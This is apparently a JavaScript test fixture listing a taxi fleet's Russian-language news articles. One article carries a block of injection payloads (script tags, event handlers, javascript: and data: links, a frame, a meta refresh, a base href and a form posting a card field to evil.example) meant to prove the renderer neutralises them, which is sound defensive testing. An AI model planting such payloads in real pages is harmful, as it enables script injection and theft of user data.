// The news feed as the fleet server lists it: newest first, bodies in the
// publishing panel's markup, one hostile body that must render inert.

/** Served by the local fleet server itself (routes/utils.mjs). */
export const NEWS_IMAGE_PATH = '/storage/news-car.png';

/**
 * Each piece tries another way to run or take over the page: scripts, event handlers, script and
 * data links, a frame, a form, styles, a refresh and a base address. Those that run code set
 * __pwned, mostly to a value naming the piece, so a leak can be traced. The image must point at a
 * file that is really served, since onload does not fire for a missing one and the check would
 * prove nothing.
 */
export const HOSTILE_TEXT = [
  '<script>window.__pwned = "script"</script>',
  `<img src="${NEWS_IMAGE_PATH}" alt="" onload="window.__pwned = 'onload'">`,
  '<a href="javascript:window.__pwned = \'javascript-link\'">Ссылка-ловушка</a>',
  '<a href="data:text/html,<script>parent.__pwned = 1</script>">Ссылка на данные</a>',
  '<iframe src="javascript:parent.__pwned = \'frame\'"></iframe>',
  '<form action="https://evil.example/steal"><input name="card"><button>Отправить</button></form>',
  '<style>body { display: none }</style>',
  '<svg onload="window.__pwned = \'svg\'"><script>window.__pwned = "svg-script"</script></svg>',
  '<p style="position: fixed; inset: 0; background: red" onclick="window.__pwned = \'click\'">Обычный абзац.</p>',
  '<meta http-equiv="refresh" content="0; url=https://evil.example">',
  '<base href="https://evil.example/">',
].join('');

/**
 * getArticles sends this list in the order written, after anything published since the start, and
 * does not sort it, so a new entry belongs at its place by date.
 */
export const ARTICLES = [
  {
    date: '21.12.2025',
    title: 'Новый тариф «Комфорт+» с понедельника',
    text:
      "С понедельника открыт тариф «Комфорт+». Требования к автомобилям — на сайте сервиса: <a href='https://pro.yandex.ru/'>требования к авто</a>.<br>" +
      'Вопросы задавайте в чате поддержки.',
  },
  {
    date: '18.12.2025',
    title: 'Фото нашего нового офиса',
    text: `Мы переехали! Теперь у нас есть парковка для водителей.<br><img src="${NEWS_IMAGE_PATH}" alt="Офис таксопарка"><br>Ждём вас в гости.`,
  },
  {
    date: '15.12.2025',
    title: 'График работы <b>офиса</b> в праздники',
    text: 'С 31 декабря по 2 января офис закрыт.<br>Звоните: <a href="tel:+79000000000">+7 900 000-00-00</a>.',
  },
  {
    date: '10.12.2025',
    title: 'Проверка безопасности',
    text: HOSTILE_TEXT,
  },
];
